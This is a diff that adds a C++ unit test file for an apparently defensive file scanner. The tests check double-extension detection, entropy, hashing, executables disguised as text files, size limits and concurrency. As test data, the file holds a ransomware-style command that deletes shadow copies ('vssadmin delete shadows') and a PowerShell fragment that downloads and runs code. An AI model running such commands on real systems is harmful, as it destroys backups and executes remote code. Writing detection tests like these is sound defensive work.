@@ -1,0 +1,214 @@
+#include <gtest/gtest.h>
+
+#include <filesystem>
+#include <fstream>
+#include <thread>
+
+#include "app/cmd.h"
+#include "engine/scan.h"
+#include "tests/engine/pe_builder.h"
+#include "tests/engine/test_util.h"
+
+namespace kes {
+namespace {
+
+using test::codes;
+using test::TempDir;
+using test::writeFile;
+using namespace std::chrono_literals;
+
+// A signature query that must not be asked.
+std::optional<SignatureAnswer> neverAsked(const std::string& path) {
+  ADD_FAILURE() << "signature query for " << path;
+  return std::nullopt;
+}
+
+std::string minimalImage() {
+  auto b = test::buildPe({.Sections = {{".text", 0x60000020, std::vector<std::uint8_t>(64, 0xC3)}}});
+  return std::string(b.begin(), b.end());
+}
+
+TEST(Helpers, ExtensionAndDoubleExtension) {
+  EXPECT_EQ(extensionOf("/a/b/Setup.EXE"), "exe");
+  EXPECT_EQ(extensionOf("/a/b.d/readme"), "");
+  EXPECT_EQ(extensionOf("/a/photo.JPG .scr"), "scr");
+  EXPECT_EQ(extensionOf("/a/.bashrc"), "bashrc");
+  EXPECT_EQ(extensionOf("/a/trailing."), "");
+
+  struct Case {
+    const char* name;
+    bool match;
+  };
+  const Case cases[] = {{"invoice.pdf.exe", true},     {"photo.JPG .scr", true},
+                        {"report.pdf.txt", false},     {"a.DOCX.lnk", true},
+                        {"song.mp3\t.hta", true},      {"archive.zip.exe.txt", false},
+                        {"pdf.exe", false},            {"x.jpeg.js", true},
+                        {"x.jpg.jse", false}};
+  for (const auto& c : cases) EXPECT_EQ(hasDoubleExtension(c.name), c.match) << c.name;
+}
+
+TEST(Helpers, EntropyAndLineOf) {
+  std::vector<std::uint8_t> all(256);
+  for (int i = 0; i < 256; ++i) all[static_cast<std::size_t>(i)] = static_cast<std::uint8_t>(i);
+  EXPECT_DOUBLE_EQ(entropy(all), 8.0);
+  EXPECT_DOUBLE_EQ(entropy(std::vector<std::uint8_t>(1000, 'A')), 0.0);
+  EXPECT_DOUBLE_EQ(entropy({}), 0.0);
+  EXPECT_DOUBLE_EQ(entropy(std::vector<std::uint8_t>{1, 2, 1, 2}), 1.0);
+
+  const std::string two = "abc\ndef";
+  EXPECT_EQ(lineOf(two, 0).Line, 1);
+  EXPECT_EQ(lineOf(two, 0).Text, "abc");
+  EXPECT_EQ(lineOf(two, 4).Line, 2);
+  EXPECT_EQ(lineOf(two, 4).Text, "def");
+  EXPECT_EQ(lineOf(two, 3).Text, "abc");  // the line feed itself belongs to line 1
+
+  const std::string exact(140, 'x'), over(141, 'y');
+  EXPECT_EQ(lineOf("\t " + exact + " \r\n", 3).Text, exact);
+  EXPECT_EQ(lineOf(over, 0).Text, std::string(140, 'y') + "…");
+  // The cut counts bytes, even inside a multi-byte character.
+  std::string hebrew;
+  for (int i = 0; i < 80; ++i) hebrew += "א";
+  EXPECT_EQ(lineOf(hebrew, 0).Text, hebrew.substr(0, 140) + "…");
+}
+
+TEST(HashFile, KnownDigestsAndErrors) {
+  TempDir dir;
+  writeFile(dir.file("abc"), "abc");
+  writeFile(dir.file("empty"), "");
+  writeFile(dir.file("million"), std::string(1000000, 'a'));  // spans many buffers
+  auto abc = hashFile(dir.file("abc"));
+  ASSERT_TRUE(abc) << abc.error();
+  EXPECT_EQ(abc->Hex, "ba7816bf8f01cfea414140de5dae2223b00361a396177a9cb410ff61f20015ad");
+  EXPECT_EQ(abc->Bytes, 3u);
+  EXPECT_EQ(hashFile(dir.file("empty"))->Hex,
+            "e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855");
+  auto million = hashFile(dir.file("million"));
+  EXPECT_EQ(million->Hex, "cdc76e5c9914fb9281a1c7e284d73e67f1809a48a497200e046d39ccc7112cd0");
+  EXPECT_EQ(million->Bytes, 1000000u);
+  EXPECT_FALSE(hashFile(dir.file("missing")));
+  EXPECT_FALSE(hashFile(dir.path().string()));
+}
+
+TEST(ScanFile, NamesAndContentOfExecutables) {
+  TempDir dir;
+  const std::string image = minimalImage();
+  struct Case {
+    const char* name;
+    std::string content;
+    std::vector<std::string> codes;
+  };
+  const std::vector<Case> cases = {
+      {"notes.txt", image, {"mismatch", "unsigned"}},
+      {"setup.exe", image, {"unsigned"}},
+      {"run.cpl", image, {"unsigned"}},
+      {"readme", image, {"unsigned"}},
+      {"invoice.pdf.exe", image, {"double_ext", "unsigned"}},
+      {"photo.JPG .scr", "just text", {"double_ext"}},
+      {"report.pdf.txt", "just text", {}},
+      {"m.txt", "M", {}},                       // one byte is no image
+      {"broken.txt", "MZ not a PE", {"mismatch", "pe_broken"}},
+      {"tool.bat", image + "\nvssadmin delete shadows", {"unsigned", "ransom_prep"}},
+  };
+  for (const auto& c : cases) {
+    writeFile(dir.file(c.name), c.content);
+    auto r = scanFile(dir.file(c.name), [](const std::string&) {
+      return std::optional<SignatureAnswer>();
+    });
+    ASSERT_TRUE(r && *r) << c.name;
+    EXPECT_EQ(codes(**r), c.codes) << c.name;
+    EXPECT_EQ((*r)->Path, dir.file(c.name));
+    EXPECT_EQ((*r)->Size, static_cast<std::int64_t>(c.content.size()));
+    EXPECT_EQ((*r)->SHA256.size(), 64u);
+  }
+
+  writeFile(dir.file("notes.txt"), image);
+  auto r = scanFile(dir.file("notes.txt"), [](const std::string&) {
+    return std::optional<SignatureAnswer>();
+  });
+  const Finding& m = (**r).Findings[0];
+  EXPECT_EQ(m.Sev, "critical");
+  EXPECT_EQ(m.He, "הסיומת .txt אבל התוכן הוא תוכנה (EXE) — מתחזה לקובץ תמים");
+  EXPECT_EQ(m.En, "The extension is .txt but the content is an executable — disguised as a harmless file");
+  EXPECT_EQ((**r).Verdict, "dangerous");
+}
+
+TEST(ScanFile, FolderNameDoesNotCountAsDoubleExtension) {
+  TempDir dir;
+  std::filesystem::create_directory(dir.path() / "x.pdf.exe");
+  const std::string path = (dir.path() / "x.pdf.exe" / "file.txt").string();
+  writeFile(path, "hello");
+  auto r = scanFile(path, neverAsked);
+  ASSERT_TRUE(r && *r);
+  EXPECT_TRUE((**r).Findings.empty());
+}
+
+TEST(ScanFile, NothingForDirectoriesAndNonRegularFiles) {
+  TempDir dir;
+  auto d = scanFile(dir.path().string(), neverAsked);
+  ASSERT_TRUE(d);
+  EXPECT_FALSE(*d);
+
+  auto missing = scanFile(dir.file("missing.exe"), neverAsked);
+  ASSERT_FALSE(missing);
+  EXPECT_NE(missing.error().find("missing.exe"), std::string::npos);
+
+  // Opening a FIFO for reading would block until a writer comes.
+  const std::string fifo = dir.file("pipe.bat");
+  if (!runCmd(5s, "mkfifo", {fifo}).ok()) GTEST_SKIP() << "mkfifo is not available";
+  auto p = scanFile(fifo, neverAsked);
+  ASSERT_TRUE(p);
+  EXPECT_FALSE(*p);
+  EXPECT_FALSE(hashFile(fifo));
+  if (std::filesystem::exists("/dev/zero")) {
+    auto dev = scanFile("/dev/zero", neverAsked);
+    ASSERT_TRUE(dev);
+    EXPECT_FALSE(*dev);
+  }
+}
+
+TEST(ScanFile, SizeLimitIsInclusive) {
+  TempDir dir;
+  const std::string at = dir.file("at.bin"), over = dir.file("over.bin");
+  writeFile(at, "");
+  writeFile(over, "");
+  std::filesystem::resize_file(at, kMaxScanSize);  // sparse: quick to make
+  std::filesystem::resize_file(over, kMaxScanSize + 1);
+  auto a = scanFile(at, neverAsked);
+  ASSERT_TRUE(a && *a);
+  EXPECT_EQ((**a).Size, 157286400);
+  // Digest of 150 MiB of zero bytes (openssl dgst -sha256).
+  EXPECT_EQ((**a).SHA256, "12ba578486fc98e3d601b534901ce1e0cb2743f02de2adbba06a4ab860f85415");
+  auto o = scanFile(over, neverAsked);
+  ASSERT_TRUE(o);
+  EXPECT_FALSE(*o);
+}
+
+TEST(ScanFile, ConcurrentScansAgreeWithOneAtATime) {
+  TempDir dir;
+  std::vector<std::string> paths;
+  for (int i = 0; i < 12; ++i) {
+    const std::string p = dir.file("f" + std::to_string(i) + (i % 3 == 0 ? ".txt" : i % 3 == 1 ? ".ps1" : ".lnk"));
+    writeFile(p, (i % 2 ? minimalImage() : std::string("\xFF\xFE")) + "\nIEX (iwr http://x) \xC3\n" +
+                     std::string(static_cast<std::size_t>(i) * 1000, 'z'));
+    paths.push_back(p);
+  }
+  auto none = [](const std::string&) { return std::optional<SignatureAnswer>(); };
+  std::vector<std::string> want;
+  for (const auto& p : paths) want.push_back(dumpJson(toJson(**scanFile(p, none))));
+  std::vector<std::vector<std::string>> got(4);
+  std::vector<std::thread> threads;
+  for (std::size_t t = 0; t < got.size(); ++t) {
+    threads.emplace_back([&, t] {
+      for (int round = 0; round < 5; ++round)
+        for (const auto& p : paths) got[t].push_back(dumpJson(toJson(**scanFile(p, none))));
+    });
+  }
+  for (auto& th : threads) th.join();
+  for (const auto& g : got) {
+    ASSERT_EQ(g.size(), 5 * want.size());
+    for (std::size_t i = 0; i < g.size(); ++i) EXPECT_EQ(g[i], want[i % want.size()]);
+  }
+}
+
+}  // namespace
+}  // namespace kes
